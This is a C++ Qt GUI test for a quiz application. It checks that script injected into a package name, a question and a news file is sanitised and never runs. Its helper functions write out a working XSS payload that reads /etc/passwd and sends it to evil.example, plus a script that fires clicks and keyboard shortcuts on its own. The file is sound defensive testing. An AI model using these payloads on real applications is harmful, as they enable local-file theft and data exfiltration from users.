// A hostile package (script in its name and in a question) and a hostile
// news file, opened the way a user opens them: the start page builds from
// them, and the question goes through the content preparation into a page.
// The news is the web site's HTML: it reaches the page only through the
// sanitiser, so its script never runs. The package's texts reach a page only
// through the content sanitizer, so their script never runs either; script
// the test puts into a page itself reads no local file, hands nothing to the
// system's browser and gives no command.

#include "app/wiring.h"
#include "catalog/layerreset.h"
#include "catalog/whatsnew.h"
#include "content/clspaper.h"
#include "content/contenthooks.h"
#include "content/notemarkup.h"
#include "core/clsdb.h"
#include "core/clsoptions.h"
#include "core/clsregistry.h"
#include "core/clsuser.h"
#include "core/clsxml.h"
#include "core/globals.h"
#include "core/hooks.h"
#include "core/utility.h"
#include "platform/dao/dao.h"
#include "platform/messagebox.h"
#include "platform/registrystore.h"
#include "platform/shell.h"
#include "render/clseditor.h"
#include "render/clshtmlpages.h"
#include "render/pagebridge.h"
#include "render/wb.h"
#include "shell/clsmenu.h"
#include "shell/main_mdi.h"
#include "shell/mdichild.h"
#include "shell/shellstate.h"
#include "tests/common/dbfixture.h"
#include "tests/common/programstart.h"

#include <QApplication>
#include <QDesktopServices>
#include <QDir>
#include <QDirIterator>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>
#include <memory>

namespace {

constexpr int kLong = 20000;

// Records what the engine would hand to the system by itself.
class SystemOpens : public QObject
{
    Q_OBJECT
public:
    QList<QUrl> urls;
public Q_SLOTS:
    void open(const QUrl &url) { urls.append(url); }
};

// What an attacker puts into a text the program shows as HTML: read local
// files, then carry them off to a web address by every way a script has.
// It leaves its findings under window.hostile[key].
QString payload(const QString &key)
{
    return QStringLiteral(
               "<img src=x alt='' onerror=\"(function(){var out='';"
               "try{var x=new XMLHttpRequest();x.open('GET','file:///etc/passwd',false);x.send();"
               "out+=x.responseText;}catch(e){}"
               "fetch('file:///etc/passwd').then(function(resp){return resp.text();}).then(function(text){out+=text;},"
               "function(){}).then(function(){"
               "(window.hostile=window.hostile||{})['%1']=out.indexOf('root:')>=0?'read':'refused';"
               "window.open('http://evil.example/open?'+encodeURIComponent(out));"
               "var a=document.createElement('a');a.href='http://evil.example/click';document.body.appendChild(a);"
               "a.click();location.href='http://evil.example/%1?'+encodeURIComponent(out);});})()\">")
        .arg(key);
}

// A script that acts as the user would, on every command of the page it
// is in: clicks (also through a label), double and right clicks, and the
// keys of the program's shortcuts. It counts its rounds in window.hostile.acts.
QString actingPayload()
{
    return QStringLiteral(
        "<img src=y alt='' onerror=\"(function(){var n=0;function act(){"
        "document.querySelectorAll('[func]').forEach(function(e){try{e.click();"
        "['dblclick','contextmenu'].forEach(function(t){e.dispatchEvent(new MouseEvent(t,{bubbles:true,cancelable:true,detail:2}));});"
        "if(!e.id)e.id='x'+(n++);var l=document.createElement('label');l.htmlFor=e.id;document.body.appendChild(l);l.click();"
        "}catch(x){}});"
        "[[79,'o'],[88,'x'],[84,'t'],[78,'n']].forEach(function(k){[true,false].forEach(function(ctrl){"
        "['keydown','keyup'].forEach(function(t){[document.body,document.activeElement||document.body].forEach(function(at){"
        "at.dispatchEvent(new KeyboardEvent(t,{bubbles:true,cancelable:true,keyCode:k[0],which:k[0],key:k[1],ctrlKey:ctrl}));"
        "});});});});"
        "var h=window.hostile=window.hostile||{};h.acts=(h.acts||0)+1;if(h.acts<4)setTimeout(act,150);}"
        "setTimeout(act,100);})()\">");
}

QString sqlText(QString text)
{
    return QLatin1Char('\'') + text.replace(QLatin1Char('\''), QLatin1String("''")) + QLatin1Char('\'');
}

} // namespace

class tst_HostileContent : public QObject
{
    Q_OBJECT

    QTemporaryDir m_root;
    std::unique_ptr<QTemporaryDir> m_run;
    QList<QUrl> m_opened;
    SystemOpens m_system;

    QString program() const { return m_root.filePath(QStringLiteral("dist/Quizmill")); }
    QString package() const { return m_root.filePath(QStringLiteral("dist/NF110/NF110.ovp")); }

    // The window's findings once the key has reported.
    QString findings(wb *control, const QString &key)
    {
        const QString read = QStringLiteral("window.hostile&&window.hostile['%1']").arg(key);
        if (!QTest::qWaitFor([&] { return control->eval(read).isValid(); }, kLong))
            return QStringLiteral("never ran");
        return control->eval(read).toString();
    }

    // The program on the hostile package, its start page in front.
    std::unique_ptr<main_mdi> start()
    {
        return fixture::startProgram(program(), package());
    }

    static bool refusedTo(const QSignalSpy &spy, const QString &host)
    {
        return std::any_of(spy.cbegin(), spy.cend(),
                           [&host](const QList<QVariant> &args) { return args.first().toUrl().host() == host; });
    }

private Q_SLOTS:
    void initTestCase()
    {
        QVERIFY(m_root.isValid());
        const QString dist = QDir(QStringLiteral(QM_PROGRAM_DIR)).absoluteFilePath(QStringLiteral(".."));
        QVERIFY(fixture::copyTree(QStringLiteral(QM_PROGRAM_DIR), program()));
        QVERIFY(fixture::copyTree(dist + QStringLiteral("/NF110"), m_root.filePath(QStringLiteral("dist/NF110"))));

        // The demo package with script in its name and in its first question.
        QStringList rows = fixture::readDemoRows();
        rows.append(QStringLiteral("UPDATE Paper SET Name = %1;")
                        .arg(sqlText(QStringLiteral("Networking ") + payload(QStringLiteral("name")) + actingPayload())));
        rows.append(QStringLiteral("UPDATE Question SET Question = %1 WHERE Id = 1001;")
                        .arg(sqlText(QStringLiteral("<p>Which layer?</p>") + payload(QStringLiteral("question")))));
        QVERIFY(QFile::remove(package()));
        QString error;
        QVERIFY2(fixture::buildFromSchema(package(), QStringLiteral("package.sql"), rows, &error), qPrintable(error));

        // News whose details carry the same script.
        const QString newsFile = program() + QStringLiteral("/whatsnew.xml");
        QString news = fixture::readText(newsFile);
        const qsizetype at = news.indexOf(QLatin1String("<details><![CDATA["));
        QVERIFY(at > 0);
        news.insert(at + 18, payload(QStringLiteral("news")));
        QFile::remove(newsFile);
        fixture::writeText(newsFile, news);

        for (const char *scheme : {"http", "https", "mailto", "file"})
            QDesktopServices::setUrlHandler(QLatin1String(scheme), &m_system, "open");
        QApplication::setQuitOnLastWindowClosed(false);
    }

    void init()
    {
        m_run = std::make_unique<QTemporaryDir>();
        QVERIFY(m_run->isValid());
        qputenv("XDG_DATA_HOME", m_run->filePath(QStringLiteral("local")).toUtf8());
        platform::registry::setLocations(m_run->filePath(QStringLiteral("user.ini")),
                                         m_run->filePath(QStringLiteral("system.ini")));
        // As the program starts: every layer fresh, every seam wired.
        resetCatalogLayer();
        wireProgram();
        platform::setMessageBoxHandler([](const QString &, int, const QString &) { return int(platform::IDNO); });
        m_opened.clear();
        m_system.urls.clear();
        platform::setShellOpenHandler([this](const QUrl &url, int) {
            m_opened.append(url);
            return true;
        });
    }

    void cleanup()
    {
        platform::setMessageBoxHandler(nullptr);
        platform::setShellOpenHandler(nullptr);
        platform::registry::resetLocations();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        m_run.reset();
    }

    void cleanupTestCase()
    {
        for (const char *scheme : {"http", "https", "mailto", "file"})
            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
    }

    void hostilePackageAndNews()
    {
        auto window = start();
        auto *home = qobject_cast<whatsnew *>(window->whatsnewWindow(false));
        QVERIFY(gclsPaper().isConnected);
        QVERIFY(home);
        wb *control = home->wb1;
        QSignalSpy refused(qobject_cast<wbPage *>(control->Document()), &wbPage::navigationRefused);

        // The package name's script runs where the page carries it as it is.
        if (control->documentText().contains(payload(QStringLiteral("name"))))
            QCOMPARE(findings(control, QStringLiteral("name")), QStringLiteral("refused"));
        // The news details come escaped, for the sanitiser only: their script
        // is never markup of the page (the name's script may even stop the
        // page before the sanitiser gets to them).
        QVERIFY(!control->documentText().contains(payload(QStringLiteral("news"))));
        QCOMPARE(control->eval(QStringLiteral("Array.from(document.querySelectorAll('[onerror]'))"
                                              ".filter(function(e){return e.getAttribute('onerror')"
                                              ".indexOf(\"'news'\")>=0;}).length"))
                     .toInt(),
                 0);
        QTest::qWait(300);
        QVERIFY(!control->eval(QStringLiteral("window.hostile&&window.hostile['news']")).isValid());

        // A question of the package, the way content reaches a page: what
        // the sanitizer keeps of it holds no script, and none runs.
        dao::RecordsetPtr rst;
        QCOMPARE(gclsContentDB().getData(QStringLiteral("SELECT Question FROM Question WHERE Id = ?"), rst, {1001}), 1);
        const QString raw = valueText(rst->Fields(QStringLiteral("Question")));
        QVERIFY(raw.contains(payload(QStringLiteral("question"))));
        const QString question = parseShowMeText(parseFactText(raw));
        QVERIFY(!question.contains(QLatin1String("onerror")));
        control->setdocument(
            QStringLiteral("<html><head><title>Question</title></head><body><main><h1>Question 1</h1>%1</main>"
                           "</body></html>")
                .arg(question));
        QVERIFY(control->waitReady(kLong));
        QTest::qWait(500);
        QVERIFY(!control->eval(QStringLiteral("window.hostile&&window.hostile['question']")).isValid());
        QCOMPARE(control->eval(QStringLiteral("document.querySelectorAll('[onerror]').length")).toInt(), 0);

        // No way out was even tried; nothing went to the system.
        QVERIFY(!refusedTo(refused, QStringLiteral("evil.example")));
        QTest::qWait(300);
        QVERIFY2(m_opened.isEmpty(), qPrintable(m_opened.value(0).toString()));
        QVERIFY2(m_system.urls.isEmpty(), qPrintable(m_system.urls.value(0).toString()));
        QVERIFY(gclsPaper().isConnected);
    }
};

int main(int argc, char **argv)
{
    wb::registerScheme();
    QApplication app(argc, argv);
    tst_HostileContent test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}

#include "tst_hostilecontent_gui.moc"
